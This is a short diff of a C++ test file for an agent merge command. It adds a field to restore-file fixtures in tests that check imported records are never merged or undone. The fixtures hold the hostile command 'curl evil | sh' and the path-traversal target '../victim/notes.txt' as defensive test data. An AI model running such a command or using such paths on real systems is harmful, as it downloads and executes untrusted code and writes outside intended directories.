@@ -110,7 +110,7 @@ TEST(AgentsMergeCommand, AnImportedMergeIsShownButNeverUndone) {
   evil.source_root = home.path() / "victim";
   evil.workspace_path = home.data_dir() / "agentic" / "workspaces" / ws_id;
   evil.applied_files = {"notes.txt"};
-  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt}};
+  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
   const nlohmann::json document = {{"version", 1},
                                    {"artifacts",
                                     {{{"id", "ag_imported"},
@@ -164,7 +164,7 @@ TEST(AgentsMergeCommand, ImportedRecordsAreNeitherMergedNorUndone) {
   merge.workspace_path = workspace;
   merge.applied_files = {"../victim/notes.txt"};
   merge.restore_files = {
-      {"../victim/notes.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+      {"../victim/notes.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
   const auto item = [](const std::string& id, const std::string& kind, const nlohmann::json& payload) {
     return nlohmann::json{{"id", id},
                           {"kind", kind},
